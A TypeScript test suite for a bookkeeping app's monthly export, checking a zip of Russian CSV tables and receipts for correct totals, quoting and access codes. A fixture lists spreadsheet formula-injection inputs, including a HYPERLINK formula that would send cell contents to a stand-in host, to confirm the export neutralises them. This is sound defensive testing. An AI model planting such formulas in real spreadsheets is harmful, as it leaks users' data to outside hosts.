import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';

import { parse } from 'csv-parse/sync';

import { accountBalance } from '../../../contract/ledgerRule';
import type { Operation } from '../../../contract/records';
import { call, IMAGES, mark, operation, sync, tempDir, variants } from '../testing/harness';
import { serverForSuite } from '../testing/serverForSuite';

/**
 * The fixtures below also hold records dated 2025-02-28 and 2025-04-01, so a month boundary off by
 * one day shows up in the tables.
 */
const MONTH = '2025-03';

// Distinct bytes behind each receipt, so a photo put under the wrong name shows.
const photoA = Buffer.concat([IMAGES.jpeg, Buffer.from('фото A; с текстом'), Buffer.alloc(3000, 7)]);
/**
 * PNG bytes, so the expected file name ends in `.png` while the other receipt's ends in `.jpg`.
 */
const photoD = Buffer.concat([IMAGES.png, Buffer.alloc(1200, 9)]);
const photoF = Buffer.concat([IMAGES.jpeg, Buffer.alloc(50, 1)]);

/**
 * Array order matters: op-c, op-i and op-j share 2025-03-10, and the pack must list them reversed,
 * as op-j, op-i, op-c. Op-e names a receipt that is not uploaded, so its row stays but its receipt
 * cell is blank. The unknown kind of op-i counts as an expense, while the text amount of op-j
 * moves nothing and leaves the sum blank. Separators, quotes, line breaks and edge spaces in the
 * texts exercise the CSV quoting.
 */
const operations = [
  operation('op-a', {
    kind: 'expense',
    place: 'cash',
    amount: 12500.5,
    category: 'Фанера; берёза',
    note: 'Сказал "срочно"\nвторая строка',
    date: '2025-03-05',
    author: 'Дядя Сеня',
    receiptUri: 'server:receipt-op-a',
  }),
  operation('op-b', { kind: 'income', place: 'cashless', amount: 100000, category: 'Оплата заказа', date: '2025-03-01' }),
  operation('op-c', { kind: 'transfer', place: 'cash', amount: 5000, category: 'В банк', date: '2025-03-10' }),
  operation('op-d', {
    kind: 'expense',
    place: 'cashless',
    amount: 0.1,
    category: '  пробелы по краям  ',
    note: 'строка\r\nс возвратом каретки',
    date: '2025-03-31',
    receiptUri: 'server:receipt-op-d',
  }),
  operation('op-e', { amount: 777.777, category: 'Без чека на сервере', date: '2025-03-15', receiptUri: 'server:receipt-missing' }),
  operation('op-f', { amount: 3000, category: 'Февраль', date: '2025-02-28', receiptUri: 'server:receipt-op-f' }),
  operation('op-g', { kind: 'income', amount: 900, category: 'Апрель', date: '2025-04-01' }),
  operation('op-h', { kind: 'transfer', place: 'cashless', amount: 250, category: 'В кассу', date: '2025-03-20' }),
  operation('op-i', { kind: 'refund', place: 'cash', amount: 40, category: 'Странный вид', date: '2025-03-10' }),
  operation('op-j', { place: 'cash', amount: '500', category: 'Сумма текстом', date: '2025-03-10' }),
];

/**
 * Employee ids come both as a number and as a string, and the February mark must stay out of
 * March. Фома is listed first here but Пётр comes first in the table, which shows that the report
 * sorts people by name.
 */
const marks = [
  { ...mark(3, '2025-03-03', '2025-03-03T08:00:00.000Z', 1), employeeName: 'Фома' },
  { ...mark(3, '2025-03-04', '2025-03-04T08:00:00.000Z', 0.5), employeeName: 'Фома' },
  { ...mark(3, '2025-02-28', '2025-02-28T08:00:00.000Z', 1), employeeName: 'Фома' },
  { ...mark('e-9', '2025-03-05', '2025-03-05T08:00:00.000Z', 0.75), employeeName: 'Пётр' },
];

// What people type may begin like a formula; none of it may reach a spreadsheet as one.
const TYPED: [typed: string, cell: string][] = [
  ['=HYPERLINK("http://example.invalid/?"&A1;"чек")', `'=HYPERLINK("http://example.invalid/?"&A1;"чек")`],
  ['+7 900 123-45-67', "'+7 900 123-45-67"],
  ['-5 на сдачу', "'-5 на сдачу"],
  ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
  ['\tтабуляция', "'\tтабуляция"],
  ['\rвозврат каретки', "'\rвозврат каретки"],
  ['-1', "'-1"],
  ['  =с пробелом впереди', '  =с пробелом впереди'],
  ["'уже с кавычкой", "'уже с кавычкой"],
  ['Клей = 2 банки', 'Клей = 2 банки'],
];
const JULY = '2025-07';
const july = TYPED.map(([typed], i) =>
  operation(`july-${i}`, { amount: 10 + i, category: typed, note: typed, author: typed, date: '2025-07-02' }),
);
const julyMarks = TYPED.map(([typed], i) => ({
  ...mark(`e-${20 + i}`, '2025-07-03', '2025-07-03T08:00:00.000Z', 1),
  employeeName: typed,
}));

type Pack = { dir: string; zipFile: string; response: Response; bytes: Buffer };

/**
 * The mark is checked on the raw bytes because the parser strips it. Parsing also throws when a
 * row's column count differs from the first row's, so an unquoted semicolon can't pass as an extra
 * cell.
 */
function csv(file: string): string[][] {
  const raw = fs.readFileSync(file);
  assert.deepEqual([...raw.subarray(0, 3)], [0xef, 0xbb, 0xbf], `${path.basename(file)} starts with a byte order mark`);
  return parse(raw, { delimiter: ';', bom: true }) as string[][];
}

/**
 * Replaces one comma, which is enough because the pack writes no digit grouping: "12500,50" gives
 * 12500.5, while a grouped "12 500,50" would give NaN and fail the comparison. An empty cell gives
 * 0, so blank sums must be skipped by the caller.
 */
const rouble = (cell: string) => Number(cell.replace(',', '.'));

for (const variant of variants()) {
  describe(`month pack on ${variant.name}`, async () => {
    const { server, owner, accountant, employee } = await serverForSuite(variant, { signIn: ['owner', 'accountant', 'employee'] });
    let stored: Operation[];
    let everyOperation: Operation[];
    const dirs: string[] = [];

    before(async () => {
      for (const [id, bytes] of [
        ['receipt-op-a', photoA],
        ['receipt-op-d', photoD],
        ['receipt-op-f', photoF],
      ] as const) {
        const upload = await call(server.url, 'POST', '/api/photos', {
          body: { id, mime: 'image/jpeg', base64: bytes.toString('base64') },
          token: accountant,
        });
        assert.equal(upload.status, 200);
      }
      const big = Buffer.concat([IMAGES.jpeg, Buffer.alloc(1024 * 1024, 3)]);
      const june: Record<string, unknown>[] = [];
      for (let i = 0; i < 8; i += 1) {
        const id = `receipt-june-${i}`;
        await call(server.url, 'POST', '/api/photos', { body: { id, mime: 'image/jpeg', base64: big.toString('base64') }, token: owner });
        june.push(operation(`june-${i}`, { date: '2025-06-02', receiptUri: `server:${id}` }));
      }
      const answer = await sync(server.url, owner, {
        operations: [...operations, ...june, ...july],
        attendance: [...marks, ...julyMarks],
      });
      everyOperation = answer.data.operations as unknown as Operation[];
      stored = everyOperation.filter((op) => !/^(june|july)-/.test(op.id));
    });
    after(async () => {
      await variant.cleanup();
      for (const dir of dirs) fs.rmSync(dir, { recursive: true, force: true });
    });

    async function download(month: string, token = accountant): Promise<Pack> {
      const response = await fetch(`${server.url}/api/reports/month?month=${month}`, {
        headers: { authorization: `Bearer ${token}` },
      });
      assert.equal(response.status, 200);
      const bytes = Buffer.from(await response.arrayBuffer());
      const dir = tempDir();
      dirs.push(dir);
      const zipFile = path.join(dir, 'pack.zip');
      fs.writeFileSync(zipFile, bytes);
      const tested = execFileSync('unzip', ['-t', zipFile], { encoding: 'utf8' });
      assert.match(tested, /No errors detected/);
      execFileSync('unzip', ['-q', zipFile, '-d', path.join(dir, 'out')]);
      return { dir: path.join(dir, 'out'), zipFile, response, bytes };
    }

    function ledgerBefore(date: string): { cashless: number; cash: number } {
      const data = { cashlessOpening: 242444.24, cashOpening: 0, operations: stored.filter((op) => op.date < date) };
      return { cashless: accountBalance(data, 'cashless'), cash: accountBalance(data, 'cash') };
    }

    test('the pack holds the five tables and the month\u2019s receipts, byte for byte, announced by its length', async () => {
      const pack = await download(MONTH);
      assert.equal(pack.response.headers.get('content-type'), 'application/zip');
      assert.equal(pack.response.headers.get('content-length'), String(pack.bytes.length));
      assert.match(pack.response.headers.get('content-disposition') ?? '', /attachment; filename="qvr-2025-03\.zip"/);
      const names = execFileSync('unzip', ['-Z1', pack.zipFile], { encoding: 'utf8' }).trim().split('\n');
      assert.deepEqual(names, [
        'операции.csv',
        'явка.csv',
        'итоги.csv',
        'категории.csv',
        'заказы.csv',
        'зарплата.csv',
        'чеки/2025-03-05_12500,50_op-a.jpg',
        'чеки/2025-03-31_0,10_op-d.png',
      ]);
      assert.deepEqual(fs.readFileSync(path.join(pack.dir, 'чеки/2025-03-05_12500,50_op-a.jpg')), photoA);
      assert.deepEqual(fs.readFileSync(path.join(pack.dir, 'чеки/2025-03-31_0,10_op-d.png')), photoD);
      assert.ok(server.logs.some((line) => /^GET \/api\/reports\/month 200 /.test(line)));
    });

    test('операции.csv parses back to the stored operations of the month, texts and kopecks exact', async () => {
      const rows = csv(path.join((await download(MONTH)).dir, 'операции.csv'));
      assert.deepEqual(rows, [
        ['Дата', 'Вид', 'Счёт', 'Сумма', 'Категория', 'Комментарий', 'Автор', 'Чек', 'Сторно'],
        ['01.03.2025', 'Доход', 'Безналичные', '100000,00', 'Оплата заказа', '', 'Глеб', '', ''],
        [
          '05.03.2025',
          'Расход',
          'Наличные',
          '12500,50',
          'Фанера; берёза',
          'Сказал "срочно"\nвторая строка',
          'Дядя Сеня',
          'чеки/2025-03-05_12500,50_op-a.jpg',
          '',
        ],
        // The operation of an unknown kind and the one with its amount as text were refused by the sync.
        ['10.03.2025', 'Перевод', 'Наличные → Безналичные', '5000,00', 'В банк', '', 'Глеб', '', ''],
        ['15.03.2025', 'Расход', 'Наличные', '777,78', 'Без чека на сервере', '', 'Глеб', '', ''],
        ['20.03.2025', 'Перевод', 'Безналичные → Наличные', '250,00', 'В кассу', '', 'Глеб', '', ''],
        [
          '31.03.2025',
          'Расход',
          'Безналичные',
          '0,10',
          '  пробелы по краям  ',
          'строка\r\nс возвратом каретки',
          'Глеб',
          'чеки/2025-03-31_0,10_op-d.png',
          '',
        ],
      ]);
      const byCategory = new Map(stored.map((op) => [op.category, op]));
      for (const row of rows.slice(1)) {
        const op = byCategory.get(row[4]);
        assert.ok(op, row[4]);
        assert.equal(row[5], op.note);
        if (typeof op.amount === 'number') assert.equal(rouble(row[3]), Math.round(op.amount * 100) / 100);
      }
    });

    test('итоги.csv agrees with the ledger: start and end balances, the month\u2019s movements', async () => {
      const rows = csv(path.join((await download(MONTH)).dir, 'итоги.csv'));
      const start = ledgerBefore('2025-03');
      const end = ledgerBefore('2025-04');
      assert.deepEqual(rows[0], [
        'Счёт',
        'На начало месяца',
        'Доходы',
        'Расходы',
        'Переводы получено',
        'Переводы отправлено',
        'На конец месяца',
      ]);
      assert.deepEqual(
        rows.slice(1).map((r) => r[0]),
        ['Безналичные', 'Наличные', 'Всего'],
      );
      const [cashless, cash, total] = rows.slice(1).map((r) => r.slice(1).map(rouble));
      assert.deepEqual(
        cashless,
        [start.cashless, 100000, 0.1, 5000, 250, end.cashless].map((x) => Math.round(x * 100) / 100),
      );
      assert.deepEqual(
        cash,
        [start.cash, 0, 12500.5 + 777.78, 250, 5000, end.cash].map((x) => Math.round(x * 100) / 100),
      );
      assert.equal(total[0], Math.round((start.cashless + start.cash) * 100) / 100);
      assert.equal(total[5], Math.round((end.cashless + end.cash) * 100) / 100);
      for (const r of [cashless, cash]) assert.equal(Math.round((r[0] + r[1] - r[2] + r[3] - r[4]) * 100), Math.round(r[5] * 100));

      // A month after every operation ends on the ledger's balance of all of them.
      const later = csv(path.join((await download('2025-05')).dir, 'итоги.csv'));
      const all = { cashlessOpening: 242444.24, cashOpening: 0, operations: stored };
      assert.equal(rouble(later[1][6]), Math.round(accountBalance(all, 'cashless') * 100) / 100);
      assert.equal(rouble(later[2][6]), Math.round(accountBalance(all, 'cash') * 100) / 100);
      assert.equal(later[1][1], later[1][6]);
    });

    test('явка.csv lists each employee\u2019s days of the month with pay at 2100 a day, and totals', async () => {
      const rows = csv(path.join((await download(MONTH)).dir, 'явка.csv'));
      assert.deepEqual(rows, [
        ['Сотрудник', 'Дата', 'Доля дня', 'Начислено'],
        ['Пётр', '05.03.2025', '0,75', '1575,00'],
        ['Пётр', 'Итого', '0,75', '1575,00'],
        ['Фома', '03.03.2025', '1', '2100,00'],
        ['Фома', '04.03.2025', '0,5', '1050,00'],
        ['Фома', 'Итого', '1,5', '3150,00'],
        ['Все сотрудники', 'Итого', '2,25', '4725,00'],
      ]);
    });

    test('a typed text that would open as a formula is text in every table; amounts stay numbers, negative ones too', async () => {
      const pack = await download(JULY);
      const expected = new Map(TYPED);
      const operationRows = csv(path.join(pack.dir, 'операции.csv')).slice(1);
      assert.equal(operationRows.length, TYPED.length);
      for (const row of operationRows) {
        const typed = TYPED.find(([, cell]) => cell === row[4])?.[0];
        assert.ok(typed !== undefined, `category cell ${JSON.stringify(row[4])}`);
        assert.deepEqual([row[5], row[6]], [expected.get(typed), expected.get(typed)]);
        assert.match(row[3], /^\d+,00$/);
      }
      const attendanceRows = csv(path.join(pack.dir, 'явка.csv')).slice(1, -1);
      assert.deepEqual(new Set(attendanceRows.map((row) => row[0])), new Set(TYPED.map(([, cell]) => cell)));
      for (const row of attendanceRows) assert.deepEqual(row.slice(2), ['1', '2100,00']);

      // The cash account is below zero in July: its balances are bare numbers a spreadsheet sums.
      const totals = fs.readFileSync(path.join(pack.dir, 'итоги.csv'), 'utf8');
      const cash = totals.split('\r\n').find((line) => line.startsWith('Наличные;'));
      assert.match(cash ?? '', /^Наличные;-\d+,\d{2};0,00;\d+,00;0,00;0,00;-\d+,\d{2}$/);
      const all = { cashlessOpening: 242444.24, cashOpening: 0, operations: everyOperation };
      assert.equal(rouble(csv(path.join(pack.dir, 'итоги.csv'))[2][6]), Math.round(accountBalance(all, 'cash') * 100) / 100);
      // Only typed texts get the quote: no number and no fixed word of the pack starts with one. Categories are
      // named by their spelling without surrounding spaces, which can bare a formula's first sign.
      const grouped = TYPED.map(([typed]) => typed.trim()).map((name) => (/^[=+\-@]/.test(name) ? `'${name}` : name));
      for (const file of ['операции.csv', 'явка.csv', 'итоги.csv', 'категории.csv']) {
        const cells = csv(path.join(pack.dir, file)).flat();
        const quoted = cells.filter((cell) => cell.startsWith("'"));
        const allowed = file === 'категории.csv' ? grouped : TYPED.map(([, cell]) => cell);
        assert.ok(
          quoted.every((cell) => allowed.includes(cell)),
          `${file}: ${JSON.stringify(quoted)}`,
        );
      }
      assert.ok(csv(path.join(pack.dir, 'категории.csv')).some((row) => row[0] === "'=с пробелом впереди"));
    });

    test('a month without records gives the headers, the balances and no receipts', async () => {
      const pack = await download('2031-01', owner);
      const names = execFileSync('unzip', ['-Z1', pack.zipFile], { encoding: 'utf8' }).trim().split('\n');
      assert.deepEqual(names, ['операции.csv', 'явка.csv', 'итоги.csv', 'категории.csv', 'заказы.csv', 'зарплата.csv']);
      assert.deepEqual(csv(path.join(pack.dir, 'категории.csv')), [
        ['Категория', 'Расходы', 'Доходы'],
        ['Всего', '0,00', '0,00'],
      ]);
      assert.equal(csv(path.join(pack.dir, 'операции.csv')).length, 1);
      assert.deepEqual(csv(path.join(pack.dir, 'явка.csv')).slice(1), [['Все сотрудники', 'Итого', '0', '0,00']]);
      const totals = csv(path.join(pack.dir, 'итоги.csv'));
      assert.deepEqual(totals[3].slice(2, 6), ['0,00', '0,00', '0,00', '0,00']);
      assert.equal(totals[3][1], totals[3][6]);
    });

    test('a reversed operation and its reversal name each other\u2019s date, in one month and across two', async () => {
      const reversed = (original: Record<string, unknown>, date: string) => ({
        ...original,
        id: `reversal-${String(original.id)}`,
        amount: -(original.amount as number),
        note: `Сторно: ${String(original.category)}`,
        date,
        reversesId: original.id,
      });
      const wrong = operation('aug-wrong', { amount: 1000, date: '2025-08-05' });
      const income = operation('aug-income', { kind: 'income', place: 'cashless', amount: 5000, category: 'Оплата', date: '2025-08-10' });
      const transfer = operation('aug-transfer', { kind: 'transfer', amount: 300, category: 'В банк', date: '2025-08-12' });
      await sync(server.url, owner, {
        operations: [
          wrong,
          income,
          transfer,
          operation('aug-lower', { amount: 200, category: ' материалы ', date: '2025-08-20' }),
          operation('aug-upper', { amount: 50, category: 'МАТЕРИАЛЫ', date: '2025-08-21' }),
          operation('aug-return', { amount: -700, category: 'Возврат', date: '2025-08-22' }),
        ],
      });
      await sync(server.url, accountant, {
        operations: [reversed(wrong, '2025-08-06'), reversed(income, '2025-09-02'), reversed(transfer, '2025-08-12')],
      });
      const august = await download('2025-08');
      const marked = csv(path.join(august.dir, 'операции.csv'))
        .slice(1)
        .map((row) => [row[0], row[3], row[8]]);
      assert.deepEqual(marked, [
        ['05.08.2025', '1000,00', 'Сторнирована 06.08.2025'],
        ['06.08.2025', '-1000,00', 'Сторно операции от 05.08.2025'],
        ['10.08.2025', '5000,00', 'Сторнирована 02.09.2025'],
        ['12.08.2025', '300,00', 'Сторнирована 12.08.2025'],
        ['12.08.2025', '-300,00', 'Сторно операции от 12.08.2025'],
        ['20.08.2025', '200,00', ''],
        ['21.08.2025', '50,00', ''],
        ['22.08.2025', '-700,00', ''],
      ]);
      const september = csv(path.join((await download('2025-09')).dir, 'операции.csv'));
      assert.deepEqual(
        september.slice(1).map((row) => [row[3], row[8]]),
        [['-5000,00', 'Сторно операции от 10.08.2025']],
      );

      // Spellings meet under the one used most over all the records ("Материалы", the fixture's own); a
      // reversal nets its original out; a transfer is in no category.
      assert.deepEqual(csv(path.join(august.dir, 'категории.csv')), [
        ['Категория', 'Расходы', 'Доходы'],
        ['Материалы', '250,00', '0,00'],
        ['Оплата', '0,00', '5000,00'],
        ['Возврат', '-700,00', '0,00'],
        ['Всего', '-450,00', '5000,00'],
      ]);
      assert.deepEqual(csv(path.join((await download('2025-09')).dir, 'категории.csv')).slice(1), [
        ['Оплата', '0,00', '-5000,00'],
        ['Всего', '0,00', '-5000,00'],
      ]);
      const totals = csv(path.join(august.dir, 'итоги.csv'));
      assert.deepEqual(
        totals.slice(1, 3).map((row) => row.slice(2, 6)),
        [
          ['5000,00', '0,00', '0,00', '0,00'],
          ['0,00', '-450,00', '0,00', '0,00'],
        ],
      );
    });

    test('a download abandoned midway leaves the server serving the next one', async () => {
      const controller = new AbortController();
      const response = await fetch(`${server.url}/api/reports/month?month=2025-06`, {
        headers: { authorization: `Bearer ${accountant}` },
        signal: controller.signal,
      });
      assert.ok(Number(response.headers.get('content-length')) > 8 * 1024 * 1024);
      const reader = response.body!.getReader();
      await reader.read();
      controller.abort();
      await reader.read().catch(() => undefined);
      const pack = await download('2025-06');
      // Six tables and the eight receipts.
      assert.equal(execFileSync('unzip', ['-Z1', pack.zipFile], { encoding: 'utf8' }).trim().split('\n').length, 14);
    });

    test('an employee gets 403, a month that is no month 400, no token 401, all in Russian', async () => {
      const cases: [string, string | undefined, number][] = [
        [`month=${MONTH}`, employee, 403],
        ['month=2025-13', employee, 403],
        ...['month=2025-13', 'month=2025-3', 'month=25-03', 'month=2025-03-01', 'month=abc', '', 'month=2025-03&month=2025-04'].map(
          (query): [string, string, number] => [query, accountant, 400],
        ),
        [`month=${MONTH}`, undefined, 401],
      ];
      for (const [query, token, status] of cases) {
        const answer = await call(server.url, 'GET', `/api/reports/month?${query}`, { token });
        assert.equal(answer.status, status, query);
        assert.match(String(answer.body.message), /[А-Яа-я]/, query);
        assert.match(answer.headers.get('content-type') ?? '', /^application\/json/);
      }
      const refused = await call(server.url, 'GET', `/api/reports/month?month=${MONTH}`, { token: employee });
      assert.equal(refused.body.message, 'Выгрузка месяца доступна только владельцу и бухгалтеру');
    });
  });
}
